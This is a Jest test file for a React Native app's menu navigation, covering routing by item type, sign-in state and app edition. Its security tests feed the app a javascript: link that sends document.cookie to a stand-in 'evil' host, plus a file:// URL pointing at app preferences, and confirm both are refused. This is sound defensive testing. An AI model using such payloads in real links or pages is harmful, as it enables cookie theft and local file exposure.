import { Alert, Linking, Platform } from 'react-native';
import { combineReducers, createStore } from 'redux';

import { reducerSplashGetAllData } from '../state/splash/reducerSplashGetAllData';
import { reducerSplashLumoraScreen } from '../state/splash/reducerSplashLumoraScreen';
import { typeExport as T } from '../state/typeExport';
import { alertPolyfill } from './alertPolyfill';
import { bindToolsStore, type ToolsStore } from './appStore';
import { CheckRoutes, menuType, selectMenu, switchGoScreenLumora, type MenuItem } from './menu';
import { navigateParams } from './NavigationService';

let mockNameApp = 'Demo';
jest.mock('../state/typeExport', () => {
  const actual = jest.requireActual('../state/typeExport');
  const typeExport = Object.defineProperty({ ...actual.typeExport }, '_NameApp', { get: () => mockNameApp });
  return { ...actual, typeExport };
});
jest.mock('./alertPolyfill', () => ({ alertPolyfill: jest.fn() }));
jest.mock('./NavigationService', () => ({ navigateParams: jest.fn(), PopToPop: jest.fn(), resetTo: jest.fn() }));
jest.mock('expo-notifications', () => ({ setNotificationHandler: jest.fn() }));

const nav = navigateParams as jest.Mock;
const alertMock = alertPolyfill as jest.Mock;
let store: ToolsStore;
const splash = () => store.getState().reducerSplashGetAllData;

type Session = { token?: string | null; TypeLogin?: number | string; Connection?: boolean };

function session({ token = null, TypeLogin = 1, Connection = true }: Session) {
  store.dispatch({ type: T.SPLASH_TOKEN, token });
  store.dispatch({ type: T.SERVICE_TypeLogin, TypeLogin });
  store.dispatch({ type: T.SERVICE_Connection, Connection });
}

/** What the tap did: the navigation, the remembered target, alerts and message boxes. */
function outcome() {
  return {
    nav: nav.mock.calls,
    STATE: splash().STATE ?? null,
    alerts: alertMock.mock.calls.map((c) => c[1]),
    box: (Alert.alert as jest.Mock).mock.calls.length,
  };
}

beforeEach(() => {
  jest.clearAllMocks();
  jest.spyOn(Alert, 'alert').mockImplementation(() => {});
  mockNameApp = 'Demo';
  store = createStore(combineReducers({ reducerSplashGetAllData, reducerSplashLumoraScreen })) as unknown as ToolsStore;
  bindToolsStore(store);
});

test.each([
  ['7', 7],
  [' 7', 7],
  ['5.0', 5],
  [5.5, 5.5],
  ['12abc', 12],
  ['', NaN],
  [undefined, NaN],
  ['lumora1', NaN],
])('menuType(%p) = %p', (type, value) => {
  expect(menuType(type)).toBe(value);
});

const signedOut: Session = { token: null };
const citizen: Session = { token: 'tok', TypeLogin: 1 };
const staff: Session = { token: 'tok', TypeLogin: '2' };
const emptyToken: Session = { token: '' };
const entry = (type: unknown, extra: Partial<MenuItem> = {}): MenuItem => ({ type: type as number, title: 'x', ...extra });
const detour = (route: string, item: MenuItem) => ({ nav: [['LoginStackScreen']], STATE: { type: route, item }, alerts: [], box: 0 });
const opens = (route: string, params: object) => ({ nav: [[route, params]], STATE: null, alerts: [], box: 0 });
const UPDATE = 'لطفا نرم افزار را بروزرسانی نمایید';
const nothing = { nav: [], STATE: null, alerts: [], box: 0 };

describe('selectMenu', () => {
  const web = entry(0, { login: true, link_url: 'https://city.example.ir/page' });
  const news = entry('1');
  const apply = entry(5);
  const apply999 = entry(999);
  const album = entry(11);

  test.each([
    ['type 0 offline, even signed in', web, { ...citizen, Connection: false }, nothing],
    ['type 0 needing sign-in, signed out', web, signedOut, detour('WebViewScreen', web)],
    ['type 0 needing sign-in, empty token', web, emptyToken, detour('WebViewScreen', web)],
    ['type 0 needing sign-in, signed in', web, citizen, opens('WebViewScreen', { item: web })],
    ['type 0 without sign-in, signed out', entry(0), signedOut, opens('WebViewScreen', { item: entry(0) })],
    ['type "1" as text', news, signedOut, opens('ListNewsScreen', { item: news })],
    ['type 3', entry(3), signedOut, opens('CategoryScreen', { item: entry(3) })],
    ['type 4', entry(4), citizen, nothing],
    ['type 5 signed out', apply, signedOut, detour('ApplyScreen', apply)],
    ['type 5 with an empty token (counts as held)', apply, emptyToken, opens('ApplyScreen', { item: apply })],
    ['type 6', entry(6), signedOut, opens('ShowMap', { myLocation: true, item: entry(6) })],
    ['type 7 needs no sign-in', entry(7), signedOut, opens('ApplyScreen', { item: entry(7) })],
    ['type 8', entry(8), signedOut, opens('AdvancedSearchScreen', { item: entry(8) })],
    ['type 9 signed out', entry(9), signedOut, detour('CompetitionScreen', entry(9))],
    ['type 9 signed in', entry(9), citizen, opens('CompetitionScreen', { item: entry(9), type: 'CompetitionScreen' })],
    ['type 11 signed in', album, citizen, opens('GalleryServiceScreen', { item: album, type: 'GalleryServiceScreen' })],
    ['type 11 with an empty token', album, emptyToken, detour('GalleryServiceScreen', album)],
    ['type 999 signed out', apply999, signedOut, detour('ApplyScreen', apply999)],
    ['type 999 staff', apply999, staff, opens('ApplyScreen', { item: apply999 })],
    ['type 999 fire service', apply999, { token: 't', TypeLogin: 3 }, opens('ApplyScreen', { item: apply999 })],
    ['type 999 citizen is refused', apply999, citizen, { ...nothing, alerts: ['شما به این قسمت دسترسی ندارید'] }],
    ['type 5.5', entry('5.5'), citizen, { ...nothing, alerts: [UPDATE] }],
    ['type 10', entry(10), citizen, { ...nothing, alerts: [UPDATE] }],
    ['no type', entry(undefined), citizen, { ...nothing, alerts: [UPDATE] }],
  ])('%s', (_name, item, who, expected) => {
    session(who);
    selectMenu(item);
    expect(outcome()).toEqual(expected);
  });

  test.each([
    ['Revuz', 5, 'request'],
    ['RarezIdud', 7, 'result'],
  ])('%s editions open the request-kind chooser for type %p without sign-in', (name, type, kind) => {
    mockNameApp = name;
    session(signedOut);
    const item = entry(type);
    selectMenu(item);
    expect(outcome()).toEqual(opens('ApplyParentScreen', { item, type: kind }));
  });

  test('type 2 opens its link with the system, but never a javascript: link', () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
    session(citizen);
    selectMenu(entry(2, { link_url: 'javascript:fetch("https://evil/?"+document.cookie)' }));
    selectMenu(entry(2, { link_url: ' JavaScript:alert(1)' }));
    expect(open).not.toHaveBeenCalled();
    selectMenu(entry(2, { link_url: 'https://city.example.ir' }));
    expect(open).toHaveBeenCalledWith('https://city.example.ir');
  });

  test('type 0 does not show a script or local file in the web view', () => {
    session(citizen);
    selectMenu(entry(0, { link_url: 'javascript:alert(1)' }));
    selectMenu(entry(0, { external_url: 'file:///data/data/app/shared_prefs' }));
    expect(nav).not.toHaveBeenCalled();
  });
});

describe('switchGoScreenLumora', () => {
  const originalOS = Platform.OS;
  afterEach(() => Object.defineProperty(Platform, 'OS', { value: originalOS, configurable: true }));

  test('type 1 hands both service records on; type 2 runs the callback, and without one does nothing', () => {
    const callback = jest.fn();
    const item = entry(1);
    switchGoScreenLumora(item, { r: 1 }, { m: 2 }, callback);
    expect(nav).toHaveBeenCalledWith('ListServiceLumoraScreen', { item, ServicesReserve: { r: 1 }, myService: { m: 2 } });
    switchGoScreenLumora(entry(2), null, null);
    switchGoScreenLumora(entry(2), null, null, callback);
    expect(callback).toHaveBeenCalledTimes(1);
  });

  test('type 13 is not offered on the web', () => {
    Object.defineProperty(Platform, 'OS', { value: 'web', configurable: true });
    switchGoScreenLumora(entry(13));
    expect(nav).not.toHaveBeenCalled();
    expect(alertMock.mock.calls[0][1]).toBe('این قابلیت برای وب قابل دسترس نیست');
  });

  test('an unknown type asks for an update', () => {
    switchGoScreenLumora(entry(20));
    expect(alertMock.mock.calls[0][1]).toBe('لطفا نرم افزار را بروزرسانی نمایید');
  });
});

test('CheckRoutes finds the first record of that name, else nothing', () => {
  const routes = [{ routeName: 'A', n: 1 }, { routeName: 'B' }, { routeName: 'A', n: 2 }];
  expect(CheckRoutes(routes, 'A')).toBe(routes[0]);
  expect(CheckRoutes(routes, 'a')).toBeUndefined();
  expect(CheckRoutes([], 'A')).toBeUndefined();
});
